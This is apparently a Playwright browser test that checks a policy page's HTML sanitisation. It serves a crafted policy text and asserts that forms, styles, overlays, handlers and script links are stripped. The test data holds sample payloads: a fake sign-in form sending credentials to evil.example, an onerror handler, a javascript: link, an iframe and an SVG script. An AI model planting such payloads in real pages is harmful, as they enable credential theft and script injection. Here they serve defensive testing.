/*
 * Gives the policy page a text full of forms, styles, overlays and script hooks, then checks what
 * is left of it in the browser. Three routes are set up before the first page opens: one names an
 * invented functions host, one lets the page connect to it, and one answers for it with the
 * prepared text. The test then goes from the splash page over the landing page to the policy,
 * reads the rendered markup in one step and compares it as a whole.
 */
import { expect, test } from './support/test';
import { LandingPage } from './page-models/landing_page';
import { PolicyPage } from './page-models/policy_page';
import { SplashPage } from './page-models/splash_page';

// The policy texts come from the functions host; the service worker must not answer in its place.
test.use({ serviceWorkers: 'block' });

const functionsHost = 'https://functions.example.test';

/**
 * The window flag is the trace a run script would leave: the image error handler and the SVG
 * script would set it without a tap. The script link needs a tap the test does not make, so its
 * address is checked instead.
 */
const hostile = [
  '<h2>Privacy Policy</h2>',
  '<p>Kept: <a href="https://example.com/terms" target="_self">the terms</a>, <a href="mailto:help@example.com">mail</a>.</p>',
  '<form action="https://evil.example/steal"><input name="user"><input type="password" name="pass"><button>Sign in</button></form>',
  '<style>body { background: rgb(255, 0, 0) !important; }</style>',
  '<div id="cover" style="position:fixed;inset:0;z-index:9999;background:red">Session expired</div>',
  '<p class="kestrin-field" style="color: red">styled</p>',
  '<img src="x" onerror="window.__policyHacked = true">',
  '<a href="javascript:window.__policyHacked = true">run me</a>',
  '<iframe src="https://evil.example"></iframe>',
  '<svg><script>window.__policyHacked = true</script></svg>',
].join('');

test('a hostile policy text renders none of its forms, inputs, styles, overlays, handlers or script links', async ({ page }) => {
  await page.route('**/config.json', (route) => route.fulfill({ json: { functionsHost } }));
  // the server allows the functions host of its own config.json; with this one faked, the page's policy must name it too
  await page.route('/', async (route) => {
    const response = await route.fetch();
    const headers = response.headers();
    // Only the first match is changed, so the server's other sources stay in the directive.
    // Without the added host the browser would refuse the request before the route below could
    // answer it.
    headers['content-security-policy'] = headers['content-security-policy'].replace('connect-src ', `connect-src ${functionsHost} `);
    await route.fulfill({ response, headers });
  });
  await page.route(`${functionsHost}/**`, (route) =>
    route.fulfill({
      headers: { 'access-control-allow-origin': '*' },
      json: { success: true, kestrinPolicies: { privacyPolicy: hostile, termsConditions: hostile } },
    }),
  );
  await new SplashPage(page).open();
  const landing = new LandingPage(page);
  await landing.waitUntilShown();
  await landing.privacyPolicy.tap();
  const policy = new PolicyPage(page);
  await policy.expectHeading(['Privacy', 'Policy']);

  const body = page.locator('.kestrin-policy-html');
  await expect(body.getByText('Kept:')).toBeVisible();
  // The search covers descendants only, so the container's own class does not count as a leftover.
  // Elements cannot leave the browser, so their markup is returned, which also shows in a failure
  // what got through.
  const found = await body.evaluate((root) => ({
    forbidden: [...root.querySelectorAll('form, input, button, style, iframe, img, svg, script, [style], [class], [id], [onerror]')].map(
      (element) => element.outerHTML,
    ),
    links: [...root.querySelectorAll('a')].map((a) => [a.getAttribute('href'), a.getAttribute('target'), a.getAttribute('rel')]),
    bodyBackground: getComputedStyle(document.body).backgroundColor,
    hacked: (window as unknown as { __policyHacked?: boolean }).__policyHacked ?? false,
  }));
  expect(found).toEqual({
    forbidden: [],
    links: [
      ['https://example.com/terms', '_blank', 'noopener noreferrer'],
      ['mailto:help@example.com', '_blank', 'noopener noreferrer'],
      // The script address is gone; the text stays, inert.
      [null, '_blank', 'noopener noreferrer'],
    ],
    bodyBackground: expect.not.stringMatching(/^rgb\(255, 0, 0\)$/),
    hacked: false,
  });
  // Nothing covers the page: the back button is what a tap at its place reaches.
  const back = (await policy.back.boundingBox())!;
  // The box and the hit test both use viewport coordinates. The tap point may lie on an icon
  // inside the button, hence the climb to the nearest button; an overlay on top would give null.
  const topmost = await page.evaluate(
    ([x, y]) => document.elementFromPoint(x, y)?.closest('button')?.getAttribute('aria-label') ?? null,
    [back.x + back.width / 2, back.y + back.height / 2],
  );
  expect(topmost).toBe('Back');
});
